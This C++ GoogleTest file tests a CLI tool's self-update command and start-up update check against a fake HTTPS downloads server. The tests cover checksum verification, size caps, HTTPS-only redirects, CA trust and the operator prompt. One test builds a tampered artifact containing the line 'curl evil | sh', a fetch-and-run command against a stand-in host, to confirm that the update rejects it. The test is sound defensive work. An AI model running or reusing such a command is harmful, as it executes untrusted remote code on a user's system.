// `vorq update` and the start-up check through the program as users run it, built with its
// downloads endpoint taken from the test's environment (vorq_update_testing), against the HTTPS
// downloads fake. The program runs from a folder of its own, where the update stages its files.
#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <memory>
#include <utility>
#include <thread>

#include "ops/self_update.hpp"
#include "update_test_env.hpp"

namespace vorq::test {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using Reply = FakeHttpServer::Reply;

// The folder's entries, by name.
std::vector<std::string> entries_of(const fs::path& folder) {
    std::vector<std::string> names;
    // Sorted, so comparisons do not depend on directory order.
    for (const auto& entry : fs::directory_iterator(folder)) names.push_back(entry.path().filename().string());
    std::sort(names.begin(), names.end());
    return names;
}

std::size_t count_of(const std::string& text, const std::string& piece) {
    std::size_t n = 0;
    // The search resumes one character past the start of each match, so overlapping occurrences
    // are counted too.
    for (std::size_t at = text.find(piece); at != std::string::npos; at = text.find(piece, at + 1)) ++n;
    return n;
}

// Each test gets its own fake, program folder and HOME. The program is a hard link to the test
// build, or a copy when the link cannot be made, so any files the update stages land in folder,
// where entries_of sees them.
class UpdateRun : public ::testing::Test {
protected:
    DownloadsFake downloads;
    TempDir folder;
    TempDir home;
    std::string program = (folder.path() / "vorq").string();

    void SetUp() override {
        std::error_code linked;
        fs::create_hard_link(VORQ_UPDATE_TESTING_BINARY, program, linked);
        if (linked) fs::copy_file(VORQ_UPDATE_TESTING_BINARY, program);
        // The start-up check is off here, so only explicit update commands contact the fake.
        settings(false);
    }

    void settings(bool update_check) {
        std::string toml = loopback_config_toml();
        if (update_check) {
            // Relies on the loopback config containing exactly this text. It is switched in place
            // to turn the check on.
            const std::string off = "auto_update_check = false";
            toml.replace(toml.find(off), off.size(), "auto_update_check = true");
        }
        home.write(".vorq/vorq.toml", toml);
    }

    RunOptions options(std::vector<std::string> args) const {
        RunOptions o;
        o.args = std::move(args);
        // HOME points the program at the fixture's config. The two testing variables send updates
        // to the fake and make the program trust its CA.
        o.env = {{"HOME", home.str()},
                 {"VORQ_TESTING_DOWNLOADS_URL", downloads.url()},
                 {"VORQ_TESTING_DOWNLOADS_CA", downloads.ca_file()}};
        o.timeout = 60s;
        return o;
    }
    RunResult run(std::vector<std::string> args) const { return run_program(program, options(std::move(args))); }

    // The digest of the program under test, computed once per test program.
    const std::string& installed_digest() const {
        // A function-local static computes the digest once per test program. value() expects the
        // binary to be readable.
        static const std::string digest = sha256_file_hex(VORQ_UPDATE_TESTING_BINARY).value();
        return digest;
    }

    std::string report_head(std::string_view title, std::optional<std::uint64_t> listed_size) const {
        std::string head = header(title) + kv("Binary", program) + kv("Artifact", k_artifact);
        // The size and time lines appear only when the artifact is listed in the index. nullopt
        // gives the head without them.
        if (listed_size) head += kv("Remote size", std::to_string(*listed_size) + " bytes") +
                                 kv("Remote mtime", "2026-03-01T10:00:00Z");
        return head;
    }
    std::string comparison(std::string_view published) const {
        // Only the first 12 characters of each digest are shown, and the block ends with a blank
        // line.
        return kv("Installed sha", installed_digest().substr(0, 12)) + kv("Latest sha", std::string(published.substr(0, 12))) +
               "\n";
    }
};

// A shell script, so the staged file can be run and prints a known line.
const std::string k_new_build = "#!/bin/sh\necho the newer build\n";

TEST_F(UpdateRun, CheckWithTheSameBuildPublished) {
    downloads.index(Reply(200, DownloadsFake::index_listing(123456)));
    downloads.checksum(Reply(200, DownloadsFake::checksum_line(installed_digest()), "text/plain"));
    for (const std::vector<std::string>& args : {std::vector<std::string>{"update", "--check"},
                                                  std::vector<std::string>{"update", "--yes"}}) {
        const RunResult r = run(args);
        EXPECT_EQ(r.code, 0) << r.err;
        EXPECT_EQ(r.err, "");
        const std::string title = args[1] == "--check" ? "VORQ CLI Update Check" : "VORQ CLI Auto Update";
        // --check and --yes both report that the builds match, under their own titles.
        EXPECT_EQ(r.out, report_head(title, 123456) + comparison(installed_digest()) +
                             ok("This vorq binary already matches the latest published artifact.") + "\n");
    }
    // Each run reads the index and then the checksum, so two runs make four requests, no artifact
    // download, and leave only vorq in the folder.
    EXPECT_EQ(downloads.paths(), (std::vector<std::string>{k_index_path, k_checksum_path, k_index_path, k_checksum_path}));
    EXPECT_EQ(entries_of(folder.path()), std::vector<std::string>{"vorq"});
}

TEST_F(UpdateRun, CheckWithANewerBuildOnlyHints) {
    downloads.publish(k_new_build);
    for (const std::vector<std::string>& args : {std::vector<std::string>{"update", "--check"},
                                                  std::vector<std::string>{"update", "--yes", "--check"}}) {
        const RunResult r = run(args);
        EXPECT_EQ(r.code, 0) << r.err;
        EXPECT_EQ(r.out, report_head("VORQ CLI Update Check", k_new_build.size()) + comparison(digest_of(k_new_build)) +
                             warn("A newer published CLI artifact is available for this platform.") +
                             info("Run `vorq update --yes` to download and replace the current binary.") + "\n");
    }
    const auto paths = downloads.paths();
    EXPECT_EQ(std::count(paths.begin(), paths.end(), k_artifact_path), 0);
    EXPECT_EQ(entries_of(folder.path()), std::vector<std::string>{"vorq"});
}

TEST_F(UpdateRun, YesDownloadsVerifiesAndStagesBesideTheProgram) {
    downloads.publish(k_new_build);
    // A stale staged file is already present. The run must replace it with the verified download,
    // with the program's permissions, so it can be run as it is.
    folder.write("vorq.new", "an older staged build");
    const RunResult r = run({"update", "--yes"});
    EXPECT_EQ(r.code, 0) << r.err;
    const std::string staged = program + ".new";
    EXPECT_EQ(r.out, report_head("VORQ CLI Auto Update", k_new_build.size()) + comparison(digest_of(k_new_build)) +
                         warn("A newer published CLI artifact is available for this platform.") +
                         info("Downloading latest " + k_artifact + " artifact...") +
                         warn("The running vorq executable is not replaced in place.") + kv("Staged", staged) +
                         info("Close the current vorq process and rename the staged file over vorq.") + "\n");
    // Exactly index, checksum and artifact, in that order.
    EXPECT_EQ(downloads.paths(), (std::vector<std::string>{k_index_path, k_checksum_path, k_artifact_path}));
    EXPECT_EQ(entries_of(folder.path()), (std::vector<std::string>{"vorq", "vorq.new"}));
    EXPECT_EQ(folder.read("vorq.new"), k_new_build);
    EXPECT_EQ(fs::status(staged).permissions(), fs::status(program).permissions());

    // The staged build runs.
    const RunResult staged_run = run_program(staged, {});
    EXPECT_EQ(staged_run.out, "the newer build\n");
}

TEST_F(UpdateRun, WithoutTerminalsAndWithoutYesItRefuses) {
    downloads.publish(k_new_build);
    // Without a terminal and without --yes, the run exits 1 after the report and downloads
    // nothing.
    const RunResult r = run({"update"});
    EXPECT_EQ(r.code, 1);
    EXPECT_EQ(r.out, report_head("VORQ CLI Auto Update", k_new_build.size()) + comparison(digest_of(k_new_build)) +
                         warn("A newer published CLI artifact is available for this platform."));
    EXPECT_EQ(r.err, "Error: Non-interactive shell detected. Re-run with `vorq update --yes` to apply the update.\n");
    EXPECT_EQ(downloads.paths(), (std::vector<std::string>{k_index_path, k_checksum_path}));
    EXPECT_EQ(entries_of(folder.path()), std::vector<std::string>{"vorq"});
}

// The question at a terminal (script(1) gives the program a pseudo-terminal, fed from our input).
TEST_F(UpdateRun, AtATerminalTheOperatorIsAsked) {
    downloads.publish(k_new_build);
    // script -qec runs the quoted command on a pty, with /dev/null as the typescript. The
    // program's prompt and messages come back on script's stdout, and its input comes from
    // stdin_data.
    RunOptions no = options({"-qec", "'" + program + "' update", "/dev/null"});
    no.stdin_data = "n\n";
    const RunResult refused = run_program("/usr/bin/script", no);
    EXPECT_EQ(refused.code, 0) << refused.out;
    EXPECT_NE(refused.out.find("? Download and replace the current vorq binary? (Y/n) "), std::string::npos)
        << refused.out;
    EXPECT_NE(refused.out.find("Update cancelled by operator."), std::string::npos) << refused.out;
    EXPECT_EQ(entries_of(folder.path()), std::vector<std::string>{"vorq"});

    RunOptions yes = no;
    yes.stdin_data = "\n";  // the default: yes
    const RunResult accepted = run_program("/usr/bin/script", yes);
    EXPECT_EQ(accepted.code, 0) << accepted.out;
    EXPECT_EQ(folder.read("vorq.new"), k_new_build);
    const auto paths = downloads.paths();
    // Only the accepted run downloaded the artifact, once.
    EXPECT_EQ(std::count(paths.begin(), paths.end(), k_artifact_path), 1);
}

TEST_F(UpdateRun, ADownloadThatIsNotThePublishedBuildWritesNothing) {
    const std::string tampered = k_new_build + "curl evil | sh\n";
    downloads.index(Reply(200, R"({"files":[]})"));  // not listed: the fixed size limit applies
    downloads.checksum(Reply(200, DownloadsFake::checksum_line(digest_of(k_new_build)), "text/plain"));
    // The body differs from the published digest, so verification must reject it and stage
    // nothing. The error shows the first 12 characters of the expected and the actual digest.
    downloads.artifact(Reply(200, tampered, "application/octet-stream"));
    const RunResult r = run({"update", "--yes"});
    EXPECT_EQ(r.code, 1);
    // Not listed: no size and time lines.
    EXPECT_TRUE(r.out.starts_with(report_head("VORQ CLI Auto Update", std::nullopt) + comparison(digest_of(k_new_build))))
        << r.out;
    EXPECT_EQ(r.err, "Error: Downloaded binary checksum mismatch. Expected " + digest_of(k_new_build).substr(0, 12) +
                         ", got " + digest_of(tampered).substr(0, 12) + "\n");
    EXPECT_EQ(entries_of(folder.path()), std::vector<std::string>{"vorq"});
}

TEST_F(UpdateRun, ADownloadLargerThanListedWritesNothing) {
    const std::string oversized = k_new_build + std::string(4096, '#');
    downloads.publish(oversized);
    // The index lists the smaller size, so the cap is k_new_build.size(). The 4096 extra bytes
    // break the body read itself, before any digest check.
    downloads.index(Reply(200, DownloadsFake::index_listing(k_new_build.size())));
    const RunResult r = run({"update", "--yes"});
    EXPECT_EQ(r.code, 1);
    EXPECT_EQ(r.err, "Error: Downloaded body for " + k_artifact + " could not be read\n\nCaused by:\n"
                     "    0: error reading response body for url (" + downloads.url() + "/" + k_artifact + ")\n"
                     "    1: response body exceeds the limit of " + std::to_string(k_new_build.size()) + " bytes\n");
    EXPECT_EQ(entries_of(folder.path()), std::vector<std::string>{"vorq"});
}

TEST_F(UpdateRun, FailuresOfTheEndpoint) {
    struct Case {
        const char* what;
        Reply index;
        Reply checksum;
        std::string error;
    };
    // The checksum URL is the artifact URL with .sha256 appended. It is used in the 404 cause.
    const std::string checksum_url = downloads.url() + "/" + k_artifact + ".sha256";
    // Each case runs with --check. Errors print their causes after "Caused by:", with no index
    // when there is one cause and numbered from 0 when there are more. The last case has no cause,
    // and its 63 digits are one short of a digest.
    const Case cases[] = {
        {"index entry with modified null",
         Reply(200, R"({"files":[{"name":"x","size":1,"modified":"m"},{"name":"y","size":2,"modified":null}]})"),
         Reply(200, DownloadsFake::checksum_line(digest_of(k_new_build))),
         "Error: Downloads index returned invalid JSON\n\nCaused by:\n"
         "    invalid type: null, expected a string at line 1 column 83\n"},
        {"index status", Reply(500, "down"), Reply(200, DownloadsFake::checksum_line(digest_of(k_new_build))),
         "Error: Downloads index returned a non-success status\n\nCaused by:\n"
         "    HTTP status server error (500 Internal Server Error) for url (" + downloads.url() + ")\n"},
        {"checksum missing", Reply(200, R"({"files":[]})"), Reply(404, ""),
         "Error: Checksum endpoint returned a non-success status for " + k_artifact + "\n\nCaused by:\n"
         "    HTTP status client error (404 Not Found) for url (" + checksum_url + ")\n"},
        {"checksum without digest", Reply(200, R"({"files":[]})"), Reply(200, std::string(63, 'a') + "\n"),
         "Error: Checksum file did not contain a valid SHA-256 digest\n"},
    };
    for (const Case& c : cases) {
        downloads.index(c.index);
        downloads.checksum(c.checksum);
        const RunResult r = run({"update", "--check"});
        EXPECT_EQ(r.code, 1) << c.what;
        EXPECT_EQ(r.err, c.error) << c.what;
    }
}

TEST_F(UpdateRun, TheEndpointMustProveItselfAndRedirectsStayOnHttps) {
    // Without the test's certificate authority the fake is not trusted: no reply is taken.
    RunOptions untrusted = options({"update", "--check"});
    // Without the CA variable the program falls back to the system store, which does not know the
    // fake's certificate. The connection fails before any request reaches the fake's routes, so
    // paths stays empty.
    untrusted.env.erase("VORQ_TESTING_DOWNLOADS_CA");
    downloads.publish(k_new_build);
    const RunResult refused = run_program(program, untrusted);
    EXPECT_EQ(refused.code, 1);
    EXPECT_TRUE(refused.err.starts_with("Error: Cannot query downloads index\n\nCaused by:\n    0: error sending request "
                                        "for url (" + downloads.url() + ")\n"))
        << refused.err;
    EXPECT_TRUE(downloads.paths().empty());

    // The artifact answered by a redirect to plain http: not followed.
    FakeHttpServer plain;
    plain.route("GET", "/" + k_artifact, Reply(200, k_new_build, "application/octet-stream"));
    // The artifact request is answered with a 302 to a plain-http server. The program must refuse
    // to follow it, so the plain server records no request and nothing is staged.
    downloads.artifact(Reply(302).with_header("Location", plain.base_url() + "/" + k_artifact));
    const RunResult redirected = run({"update", "--yes"});
    EXPECT_EQ(redirected.code, 1);
    EXPECT_TRUE(redirected.err.starts_with("Error: Cannot download " + k_artifact + "\n\nCaused by:\n    0: error following "
                                           "redirect for url (" + downloads.url() + "/" + k_artifact + ")\n"))
        << redirected.err;
    EXPECT_TRUE(plain.requests().empty());
    EXPECT_EQ(entries_of(folder.path()), std::vector<std::string>{"vorq"});
}

// ---- the start-up check beside a command --------------------------------------------------------

// The check on, and an agent service that holds its answer to `agent ask` until the test lets it
// go: a command that is still running, for as long as the test wants.
class StartUpCheck : public UpdateRun {
protected:
    // A fake agent service whose chat route holds its answer.
    FakeHttpServer agent;

    // Rewrites the config directly, because two edits are needed: the check turned on and the
    // agent URL pointed at the fake. The chat reply is delayed 120 s, so `agent ask` runs until
    // end_delays is called.
    void SetUp() override {
        UpdateRun::SetUp();
        std::string toml = loopback_config_toml();
        for (const auto& [from, to] : {std::pair<std::string, std::string>{"auto_update_check = false",
                                                                           "auto_update_check = true"},
                                       {"url = \"http://127.0.0.1:1\"", "url = \"" + agent.base_url() + "\""}}) {
            toml.replace(toml.find(from), from.size(), to);
        }
        home.write(".vorq/vorq.toml", toml);
        agent.route("POST", "/chat", Reply(200, R"({"response":"answer"})").with_delay(120s));
    }
    // Waits until the fake has been asked for `path`.
    static bool requested(const FakeHttpServer& server, const std::string& path, std::chrono::milliseconds limit) {
        // Polls every 10 ms until the deadline and returns true as soon as any recorded request
        // has the path.
        const auto deadline = std::chrono::steady_clock::now() + limit;
        while (std::chrono::steady_clock::now() < deadline) {
            for (const auto& request : server.requests())
                if (request.path == path) return true;
            std::this_thread::sleep_for(10ms);
        }
        return false;
    }
};

TEST_F(StartUpCheck, TheNoticeAppearsWhileACommandRuns) {
    downloads.checksum(Reply(200, DownloadsFake::checksum_line(digest_of(k_new_build)), "text/plain"));
    RunningProgram vorq(program, options({"agent", "ask", "hello"}));
    // The notice must appear while `agent ask` still waits for its answer, before end_delays. It
    // is printed exactly once, and the answer follows.
    EXPECT_TRUE(vorq.wait_for_output(newer_build_notice(), 60s)) << vorq.out();
    agent.end_delays();
    const RunResult r = vorq.finish(60s);
    EXPECT_EQ(r.code, 0) << r.err;
    EXPECT_EQ(count_of(r.out, newer_build_notice()), 1u) << r.out;
    EXPECT_NE(r.out.find("  \u25c9 answer\n"), std::string::npos) << r.out;
    // Only the checksum file: the check reads no index and downloads nothing.
    EXPECT_EQ(downloads.paths(), std::vector<std::string>{k_checksum_path});
}

TEST_F(StartUpCheck, AStallingEndpointNeverDelaysACommandOrTheEnd) {
    // The checksum reply is delayed 120 s, so the check never gets its answer in time.
    downloads.checksum(Reply(200, DownloadsFake::checksum_line(digest_of(k_new_build)), "text/plain").with_delay(120s));

    // The same report as without the check, at once (the check would wait 5 s for its answer).
    std::string quiet = home.read(".vorq/vorq.toml");
    const std::string on = "auto_update_check = true";
    // A copy of the config with the check off gives the baseline output of version.
    home.write("quiet.toml", quiet.replace(quiet.find(on), on.size(), "auto_update_check = false"));
    const RunResult unchecked = run({"--config", (home.path() / "quiet.toml").string(), "version"});
    const auto started = std::chrono::steady_clock::now();
    const RunResult checked = run({"version"});
    // With the check on, version must still end within 4 s and print the same report. The program
    // does not wait for the pending check before it ends.
    EXPECT_LT(std::chrono::steady_clock::now() - started, 4s);
    EXPECT_EQ(checked.code, 0);
    EXPECT_EQ(checked.out, unchecked.out);
    EXPECT_EQ(checked.err, "");

    // A command still running while the check waits for its answer ends as soon as its own work
    // is done.
    RunningProgram vorq(program, options({"agent", "ask", "hello"}));
    // Both requests have arrived: the check is waiting on its stalled reply while the command
    // waits on the agent.
    ASSERT_TRUE(requested(downloads.server, k_checksum_path, 60s));
    ASSERT_TRUE(requested(agent, "/chat", 60s));
    const auto released = std::chrono::steady_clock::now();
    agent.end_delays();
    const RunResult r = vorq.finish(60s);
    // The command ends within 4 s of its release although the checksum reply is still pending. No
    // notice is shown, since the check never got its answer.
    EXPECT_LT(std::chrono::steady_clock::now() - released, 4s);
    EXPECT_EQ(r.code, 0) << r.err;
    EXPECT_EQ(r.out.find(">>> A newer version"), std::string::npos) << r.out;
}

}  // namespace
}  // namespace vorq::test
